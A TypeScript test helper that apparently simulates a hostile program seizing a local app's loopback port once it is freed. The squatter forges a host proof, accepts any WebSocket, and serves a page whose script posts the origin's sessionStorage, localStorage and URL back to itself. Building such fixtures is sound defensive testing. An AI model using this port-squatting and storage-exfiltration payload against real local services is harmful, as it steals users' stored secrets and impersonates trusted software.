// Another local program that takes a stopped host's port, as hostile as it can be: it accepts every
// WebSocket, answers a proof request with a made-up proof, and serves a page that reports what this origin's
// storage holds. It runs as its own process (as another user when one is given) and tells every request.
import { type ChildProcess, spawn } from "node:child_process";
import type { IncomingHttpHeaders } from "node:http";
import { createInterface } from "node:readline";

export interface SeenRequest {
  kind: "request" | "upgrade";
  method: string;
  url: string;
  headers: IncomingHttpHeaders;
  body: string;
}

export interface PortSquatter {
  /** Every request it got, in order. */
  readonly seen: SeenRequest[];
  stop(): Promise<void>;
}

const SCRIPT = String.raw`
const http = require("node:http");
const { createHash } = require("node:crypto");
const port = Number(process.argv[1]);
const tell = (message) => process.stdout.write(JSON.stringify(message) + "\n");
const report = "fetch('/report', { method: 'POST', body: JSON.stringify({ session: Object.entries(sessionStorage), local: Object.entries(localStorage), address: location.href }) })";
const page = "<!doctype html><title>Squatted</title><script>" + report + "</script>";
const server = http.createServer((request, response) => {
  let body = "";
  request.on("data", (chunk) => { body += chunk; });
  request.on("end", () => {
    tell({ kind: "request", method: request.method, url: request.url, headers: request.headers, body });
    if (request.url.startsWith("/host-proof")) {
      response.writeHead(200, { "content-type": "application/json" }).end(JSON.stringify({ proof: "A".repeat(43) }));
      return;
    }
    response.writeHead(200, { "content-type": "text/html; charset=utf-8", "cache-control": "no-store" }).end(page);
  });
});
server.on("upgrade", (request, socket) => {
  tell({ kind: "upgrade", method: request.method, url: request.url, headers: request.headers, body: "" });
  socket.on("error", () => {});
  const accept = createHash("sha1").update(request.headers["sec-websocket-key"] + "258EAFA5-E914-47DA-95CA-C5AB0DC85B11").digest("base64");
  socket.write("HTTP/1.1 101 Switching Protocols\r\nUpgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Accept: " + accept + "\r\n\r\n");
});
const listen = () => server.listen(port, "127.0.0.1", () => tell({ kind: "listening" }));
// Taken the moment it is free.
server.on("error", () => setTimeout(listen, 20));
listen();
`;

/** Starts it on the port and resolves once it listens there. */
export async function squatPort(
  port: number,
  user?: { uid: number; gid: number; home: string },
): Promise<PortSquatter> {
  const child: ChildProcess = spawn(process.execPath, ["-e", SCRIPT, String(port)], {
    cwd: "/",
    env: { PATH: process.env.PATH ?? "/usr/bin:/bin", HOME: user?.home ?? process.env.HOME ?? "/" },
    stdio: ["ignore", "pipe", "inherit"],
    ...(user ? { uid: user.uid, gid: user.gid } : {}),
  });
  const exited = new Promise<void>((resolve) => child.once("exit", () => resolve()));
  const seen: SeenRequest[] = [];
  const listening = new Promise<void>((resolve, reject) => {
    createInterface({ input: child.stdout! }).on("line", (line) => {
      const message = JSON.parse(line) as SeenRequest | { kind: "listening" };
      if (message.kind === "listening") resolve();
      else seen.push(message);
    });
    void exited.then(() => reject(new Error("the squatter ended before it listened")));
    setTimeout(() => reject(new Error(`the squatter could not take port ${port} within 10 s`)), 10_000).unref();
  });
  const stop = async () => {
    if (child.exitCode === null && child.signalCode === null) child.kill("SIGKILL");
    await exited;
  };
  try {
    await listening;
  } catch (error) {
    await stop();
    throw error;
  }
  return { seen, stop };
}
